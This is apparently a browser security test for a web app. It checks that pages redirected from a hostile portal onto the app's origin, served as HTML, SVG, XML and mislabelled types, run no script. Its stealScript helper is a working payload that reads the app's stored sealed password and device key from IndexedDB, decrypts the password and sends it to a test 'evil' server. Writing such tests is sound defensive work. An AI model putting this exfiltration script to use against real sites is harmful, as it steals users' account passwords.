// A hostile portal against a signed-in app in Chromium: an image address redirects to a page on another
// server, served through the host on the app's own origin, whose script would open the sealed account
// with the device key and send the password away. No such page may run a script there.
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { startUpstream, until, type Upstream } from '../server/test-servers';
import { launchBrowser, openApp, policyRefusals, topRoute } from './browser';
import { setDemoFault } from './demo-faults';
import { signInAsDemo } from './sign-in';

let browser: Browser;
let app: Page;
let evil: Upstream;

/** Reads the stored account with the device key and sends its password to `origin`. */
function stealScript(origin: string): string {
  return `(async () => {
  const send = (path) => fetch(${JSON.stringify(origin)} + path, { mode: 'no-cors' }).catch(() => {});
  send('/ran?at=' + encodeURIComponent(location.href));
  const read = (name, store, key) => new Promise((resolve, reject) => {
    const open = indexedDB.open(name);
    open.onerror = () => reject(open.error);
    open.onsuccess = () => {
      const db = open.result;
      if (!db.objectStoreNames.contains(store)) return resolve(undefined);
      const os = db.transaction(store).objectStore(store);
      const request = key === undefined ? os.getAll() : os.get(key);
      request.onsuccess = () => resolve(request.result);
      request.onerror = () => reject(request.error);
    };
  });
  try {
    const documents = (await read('quorvix', 'default')) || [];
    const sealed = documents.map((d) => { try { return JSON.parse(d).user_info.password; } catch { return undefined; } }).find(Boolean);
    const key = await read('quorvix-keys', 'keys', 'device');
    const [iv, data] = sealed.slice(8).split('.').map((b) => Uint8Array.from(atob(b), (c) => c.charCodeAt(0)));
    const plain = await crypto.subtle.decrypt({ name: 'AES-GCM', iv, additionalData: new TextEncoder().encode('account password') }, key, data);
    send('/exfil?password=' + encodeURIComponent(new TextDecoder().decode(plain)));
  } catch (error) {
    send('/failed?' + encodeURIComponent(String(error)));
  }
})();`;
}

/** What the other server answers: the same script in each document form a browser may run it from. */
function attackPages(origin: string): Record<string, { type?: string; body: string }> {
  const script = stealScript(origin);
  const html = `<!doctype html><html><body><h1>Hola</h1><script>${script}</script></body></html>`;
  return {
    '/page.html': { type: 'text/html; charset=UTF-8', body: html },
    '/page-untyped': { body: html },
    '/page-as-png': { type: 'image/png', body: html },
    '/page-as-text': { type: 'text/plain', body: html },
    '/page.xhtml': {
      type: 'application/xhtml+xml',
      body: `<html xmlns="http://www.w3.org/1999/xhtml"><body><script>//<![CDATA[\n${script}\n//]]></script></body></html>`,
    },
    '/page.svg': {
      type: 'image/svg+xml',
      body: `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[\n${script}\n]]></script></svg>`,
    },
    '/page.xml': {
      type: 'text/xml',
      body: `<?xml version="1.0"?><tv><html:script xmlns:html="http://www.w3.org/1999/xhtml">//<![CDATA[\n${script}\n//]]></html:script></tv>`,
    },
  };
}

/** What the page's script sent home: "/ran…", "/exfil…", "/failed…" (the host's own fetches are "/page…"). */
const sentHome = () => evil.requests.map((r) => r.url).filter((url) => !url.startsWith('/page'));

beforeAll(async () => {
  let pages: ReturnType<typeof attackPages> = {};
  evil = await startUpstream((req, res) => {
    const page = pages[req.url ?? ''];
    res.writeHead(page ? 200 : 204, page?.type ? { 'content-type': page.type } : {});
    res.end(page?.body);
  });
  pages = attackPages(evil.url);
  browser = await launchBrowser();
  app = await openApp(browser, '/#/dev/register');
  await signInAsDemo(app);
  // Signed in: the account is stored, its password sealed.
  await app.waitForFunction(
    () => document.querySelector('[data-route-top="true"]')?.getAttribute('data-route') === '/downloading',
    undefined,
    { timeout: 15_000 },
  );
  for (let i = 0; i < 100 && !(await storedPassword())?.startsWith('aesgcm1:'); i++)
    await app.waitForTimeout(100);
});
afterAll(async () => {
  await browser?.close();
  await evil?.close();
});

/** The password field of the stored account, as the app's database holds it. */
function storedPassword(): Promise<string | undefined> {
  return app.evaluate(
    () =>
      new Promise<string | undefined>((resolve, reject) => {
        const open = indexedDB.open('quorvix');
        open.onerror = () => reject(open.error);
        open.onsuccess = () => {
          const request = open.result.transaction('default').objectStore('default').getAll();
          request.onsuccess = () => {
            const accounts = (request.result as string[])
              .map((text) => {
                try {
                  return (JSON.parse(text) as { user_info?: { password?: string } }).user_info?.password;
                } catch {
                  return undefined;
                }
              })
              .filter(Boolean);
            resolve(accounts[0]);
          };
        };
      }),
  );
}

let attack = 0;

/** Makes the demo portal answer one image address with a redirect to `path` on the other server. */
async function redirectImageTo(path: string): Promise<string> {
  const image = `/images/poster/attack-${++attack}.png`;
  await setDemoFault({ path: image, status: 302, location: evil.url + path, times: 1 });
  return `${inject('baseUrl')}/portal${image}`;
}

/** Opens `address` in a tab of the signed-in app's browser; the answer's status and type, if it shows one. */
async function visit(address: string): Promise<{ status?: number; type?: string }> {
  const tab = await app.context().newPage();
  try {
    const response = await tab.goto(address, { waitUntil: 'load' }).catch(() => null);
    // Long enough for a script to send home: the control case shows one does within it.
    await tab.waitForTimeout(1000);
    return { status: response?.status(), type: response?.headers()['content-type'] };
  } finally {
    await tab.close();
  }
}

describe('a page from a hostile portal, served on the app’s origin', () => {
  it('finds the account of the signed-in app stored with its password sealed', async () => {
    expect(await topRoute(app)).not.toBe('/register');
    expect(await storedPassword()).toMatch(/^aesgcm1:[A-Za-z0-9+/=]+\.[A-Za-z0-9+/=]+$/);
  });

  it('control: the same page on its own origin runs its script, which finds no account there', async () => {
    const before = sentHome().length;
    await visit(`${evil.url}/page.html`);
    await until(() => sentHome().length >= before + 2);
    const sent = sentHome().slice(before);
    expect(sent[0]).toMatch(/^\/ran/);
    expect(sent.some((url) => url.startsWith('/exfil'))).toBe(false);
  });

  it.each([
    ['an HTML page', '/page.html', 502],
    ['an XHTML page', '/page.xhtml', 502],
    ['an SVG document', '/page.svg', 502],
    ['an XML document with XHTML script', '/page.xml', 502],
    ['an HTML page labelled as a PNG', '/page-as-png', 200],
    ['an HTML page labelled as plain text', '/page-as-text', 200],
    // Served as binary: Chromium downloads it instead of showing anything.
    ['an HTML page without a type', '/page-untyped', undefined],
  ])('%s behind an image redirect runs no script', async (_name, path, status) => {
    const before = sentHome().length;
    const hostFetches = evil.requests.filter((r) => r.url === path).length;
    const answer = await visit(await redirectImageTo(path));
    // The host did follow the redirect to the other server.
    expect(evil.requests.filter((r) => r.url === path).length).toBe(hostFetches + 1);
    expect(sentHome().slice(before)).toEqual([]);
    expect(await storedPassword()).toMatch(/^aesgcm1:/);
    expect(answer.status).toBe(status);
  });
});

describe("the app's own page", () => {
  it('runs no script put into it, inline or from another origin', async () => {
    const ran = await app.evaluate(async (origin) => {
      const flags = window as unknown as Record<string, boolean>;
      const inline = document.createElement('script');
      inline.textContent = 'window.inlineScriptRan = true';
      document.head.append(inline);
      const handler = document.createElement('img');
      handler.setAttribute('onerror', 'window.inlineHandlerRan = true');
      handler.src = 'data:,not-an-image';
      document.body.append(handler);
      const outside = document.createElement('script');
      outside.src = `${origin}/page.js`;
      document.head.append(outside);
      await new Promise((resolve) => setTimeout(resolve, 500));
      for (const element of [inline, handler, outside]) element.remove();
      return [flags.inlineScriptRan ?? false, flags.inlineHandlerRan ?? false];
    }, evil.url);
    expect(ran).toEqual([false, false]);
    expect(evil.requests.filter((r) => r.url === '/page.js')).toEqual([]);
    // Chromium said so, once for each: these refusals are this test's.
    const refused = policyRefusals.splice(0);
    expect(refused.filter((line) => /inline script|inline event handler/.test(line))).toHaveLength(2);
    expect(refused.filter((line) => line.includes('/page.js'))).toHaveLength(1);
  });
});
